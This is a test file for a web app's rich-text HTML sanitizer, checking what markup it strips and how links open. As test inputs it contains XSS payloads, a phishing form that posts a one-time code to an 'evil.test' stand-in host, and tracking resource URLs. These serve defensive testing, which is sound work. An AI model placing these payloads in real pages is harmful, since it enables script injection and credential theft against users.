import { html, render } from 'lit';
import { afterEach, describe, expect, it } from 'vitest';
import { richText } from './rich-text';

let container: HTMLElement;
const opened: string[] = [];
const links = {
  async open(url: string) {
    opened.push(url);
  },
};

afterEach(() => {
  container?.remove();
  opened.length = 0;
  delete (window as { hacked?: unknown }).hacked;
});

/** The markup as a screen shows it: in a container of the page. */
function show(markup: unknown): HTMLElement {
  container = document.createElement('div');
  document.body.append(container);
  render(html`<div class="rich-text">${richText(markup, links)}</div>`, container);
  return container.querySelector('.rich-text') as HTMLElement;
}

/** Lets pictures try to load and handlers that slipped through run. */
const later = () => new Promise((resolve) => setTimeout(resolve, 50));

describe('richText', () => {
  it.each<[string, string, string]>([
    ['a script', '<p>a</p><script>window.hacked = 1</script>', 'script'],
    [
      'an event handler',
      '<img src="data:," onerror="window.hacked = 1" onload="window.hacked = 1">',
      '[onerror], [onload]',
    ],
    [
      'a form asking for a code',
      '<form action="https://evil.test/steal" method="post"><label>Code <input name="otp"></label><button>Send</button></form>',
      'form, input, button',
    ],
    [
      'a button with its own address',
      '<button formaction="https://evil.test/">Go</button>',
      'button, [formaction]',
    ],
    ['an image input', '<input type="image" src="https://evil.test/i.png">', 'input'],
    [
      'a text area and a choice',
      '<textarea>x</textarea><select><option>a</option></select>',
      'textarea, select, option',
    ],
    [
      'a style attribute that fetches',
      '<p style="background: url(https://evil.test/track.png)">x</p>',
      '[style]',
    ],
    ['a style element', '<style>p { background: url(https://evil.test/track.png) }</style><p>x</p>', 'style'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.test/s.css"><p>x</p>', 'link'],
    [
      'a background attribute',
      '<table background="https://evil.test/bg.png"><tr><td>x</td></tr></table>',
      '[background]',
    ],
    ['a frame', '<iframe src="https://evil.test/"></iframe>', 'iframe'],
    [
      'an object and an embed',
      '<object data="https://evil.test/x"></object><embed src="https://evil.test/y">',
      'object, embed',
    ],
    ['a base address', '<base href="https://evil.test/"><a href="x">x</a>', 'base'],
    ['a refresh', '<meta http-equiv="refresh" content="0; url=https://evil.test/">', 'meta'],
    ['an svg picture', '<svg><image href="https://evil.test/i.png"></image></svg>', 'svg, image'],
    ['a script address', '<a href="javascript:window.hacked = 1">x</a>', 'a[href]'],
    ['a relative address', '<a href="/Home/Success">x</a>', 'a[href]'],
    ['a data address', '<a href="data:text/html,<script>window.hacked=1</script>">x</a>', 'a[href]'],
  ])('removes %s', async (_case, markup, removed) => {
    const shown = show(markup);
    await later();
    expect(shown.querySelectorAll(removed)).toHaveLength(0);
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
  });

  it('keeps the text of removed controls', () => {
    const shown = show('<form><label>Code <input name="otp"></label><button>Send</button></form>');
    expect(shown.textContent).toBe('Code Send');
  });

  it.each([
    ['https://example.test/menu?x=1', 'https://example.test/menu?x=1'],
    ['http://example.test/', 'http://example.test/'],
    ['mailto:help@velmora.test', 'mailto:help@velmora.test'],
    ['tel:+911234567890', 'tel:+911234567890'],
  ])('a link to %s opens outside the app, without access to it', (href, url) => {
    const shown = show(`<p>See <a href="${href}" target="_self" rel="opener">this <b>page</b></a></p>`);
    const anchor = shown.querySelector('a') as HTMLAnchorElement;
    expect(anchor.getAttribute('target')).toBe('_blank');
    expect(anchor.getAttribute('rel')).toBe('noopener noreferrer');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    shown.querySelector('b')?.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(opened).toEqual([url]);
  });

  it('a link that lost its address is only text: a tap opens nothing', () => {
    const shown = show('<a href="javascript:void(0)">x</a><p>y</p>');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    shown.querySelector('a')?.dispatchEvent(click);
    expect(opened).toEqual([]);
  });

  it('keeps pictures, their text and ordinary markup', () => {
    const shown = show(
      '<p>Open <b>daily</b></p><img src="uploads/shop.jpg" alt="Shop front" width="120"><ul><li>one</li></ul>',
    );
    const picture = shown.querySelector('img');
    expect(picture?.getAttribute('src')).toBe('uploads/shop.jpg');
    expect(picture?.getAttribute('alt')).toBe('Shop front');
    expect(shown.querySelector('p b')?.textContent).toBe('daily');
    expect(shown.querySelectorAll('li')).toHaveLength(1);
  });

  it.each([null, 7, { html: '<b>x</b>' }, ['<b>x</b>']])('shows nothing for %j', (markup) => {
    expect(show(markup).innerHTML.replace(/<!--[^>]*-->/g, '')).toBe('');
  });
});
